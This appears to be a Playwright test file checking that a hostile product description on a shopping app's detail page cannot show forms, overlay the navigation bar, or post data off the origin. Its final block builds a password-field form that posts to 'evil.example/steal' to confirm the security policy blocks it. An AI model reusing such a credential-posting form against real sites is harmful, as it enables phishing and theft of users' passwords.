import { test, expect } from '@playwright/test'
import { HOSTILE_GOODS } from '../server/domains/goods'
import { pageErrors, withSession } from './support'

test('a hostile goods description shows no form and hides no bar, and a form cannot post off the origin', async ({ page, request }) => {
  const errors = pageErrors(page)
  const asked: string[] = []
  page.on('request', (r) => asked.push(r.url()))
  await withSession(page, request)
  await page.goto(`/#/selfOperatedDetails?id=${HOSTILE_GOODS}`)
  await page.getByRole('tab', { name: '图文详情' }).click()
  const describe = page.locator('.goods-details__describe')
  await expect(describe).toContainText('登录已过期')
  await expect(describe).toContainText('鲜食糯玉米，当天采摘，软糯香甜。')
  await expect(describe.locator('img')).toBeVisible()
  await expect(describe.locator('form, input, button, style, link, meta')).toHaveCount(0)
  expect(await describe.evaluate((root) => Array.from(root.querySelectorAll('*')).filter((el) => getComputedStyle(el).position !== 'static').length)).toBe(0)

  // the bar and the tabs are there and on top: a tap on the bar lands on the bar
  for (const selector of ['.van-nav-bar', '.van-tabs__wrap']) {
    const bar = page.locator(selector).first()
    await expect(bar).toBeVisible()
    const box = (await bar.boundingBox())!
    const hit = await page.evaluate(([x, y, s]) => !!document.elementFromPoint(x, y)?.closest(s), [box.x + box.width / 2, box.y + box.height / 2, selector] as const)
    expect(hit).toBe(true)
  }

  // should a form reach the page anyway, the start page's policy stops a post to another host
  const blocked = page.evaluate(() => new Promise<string>((resolve) => {
    document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), { once: true })
    setTimeout(() => resolve('no policy stopped it'), 3000)
    const form = document.createElement('form')
    form.method = 'post'
    form.action = 'https://evil.example/steal'
    const field = document.createElement('input')
    field.name = 'acctPwd'
    field.value = 'x'
    form.append(field)
    document.body.append(form)
    form.submit()
  }))
  expect(await blocked).toBe('form-action')
  await page.waitForTimeout(300)
  // the page stays (a blocked post leaves Playwright waiting for a navigation, so ask the page)
  const still = await page.evaluate(() => [location.href, document.querySelector('.goods-details__describe')?.textContent ?? ''])
  expect(still[0]).toMatch(new RegExp(`#/selfOperatedDetails\\?id=${HOSTILE_GOODS}$`))
  expect(still[1]).toContain('登录已过期')
  expect(asked.filter((u) => u.includes('evil.example'))).toEqual([])
  expect(errors).toEqual([])
})
